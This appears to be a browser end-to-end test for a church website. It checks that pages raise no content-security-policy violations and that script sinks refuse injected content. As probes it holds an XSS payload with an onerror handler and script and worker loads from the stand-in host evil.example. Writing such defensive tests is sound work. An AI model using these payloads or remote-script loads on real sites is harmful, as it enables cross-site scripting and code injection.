/*
 * Drives the app through its home screen, an article and a branch map while every document records
 * its own policy violations, and expects none. It then tries four writes to script-capable sinks
 * inside the last page and checks how each one ends. The article and branch are looked up through
 * the server's API first, so the ids are real ones.
 */
import { expect, test } from "./fixtures";
import { AppPage } from "./pages/app_page";

test("screens draw HTML, maps and pages with no script sink open to text", async ({
  page,
  server,
}) => {
  // Registered before the first open, so the listener is in place before any of the page's own
  // scripts run.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI} ${event.sample}`),
    );
  });
  const violations = () =>
    page.evaluate(() => (window as unknown as { violations: string[] }).violations);
  const api = async <T>(path: string) =>
    ((await (await fetch(`${server.url}/api${path}`)).json()) as { data: T }).data;
  const [post] = await api<{ id: number }[]>("/posts?limit=1");
  const branches = await api<{ id: number; name: string }[]>("/church-branches");
  const branch = branches.find((b) => b.name === "Taman Raya")!;

  const app = new AppPage(page);
  await app.open("/");
  await app.open(`/posts/${post.id}`);
  await expect(app.screen.locator(".html-view, article").first()).toBeVisible();
  await app.open(`/church-branches/${branch.id}`);
  await expect(app.screen.locator(".leaflet-container")).toBeVisible();
  await expect(app.screen.locator(".leaflet-tile-loaded").first()).toBeVisible();
  // Read before the probes below, because each refused probe would itself be reported as a
  // violation.
  expect(await violations()).toEqual([]);

  const probes = await page.evaluate(() => {
    // Turns a throw into text, so one refusal does not stop the other probes and every result can
    // be passed back from the page.
    const attempt = (run: () => unknown) => {
      try {
        return String(run());
      } catch (error) {
        return `refused: ${(error as Error).name}`;
      }
    };
    const box = document.createElement("div");
    return {
      html: attempt(() => {
        box.innerHTML = `<img src="x" onerror="window.hit = 1"><b>ok</b>`;
        return box.innerHTML;
      }),
      script: attempt(() => {
        document.createElement("script").src = "https://evil.example/x.js";
        return "set";
      }),
      worker: attempt(() => new Worker("https://evil.example/w.js")),
      text: attempt(() => {
        document.createElement("script").textContent = "window.hit = 2";
        return "set";
      }),
    };
  });
  // HTML written as text goes through the sanitiser; foreign scripts and script text do not run.
  expect(probes.html).toContain("<b>ok</b>");
  expect(probes.html).not.toContain("onerror");
  expect(probes.script).toBe("refused: TypeError");
  expect(probes.worker).toMatch(/^refused/);
  expect(probes.text).toBe("refused: TypeError");
});
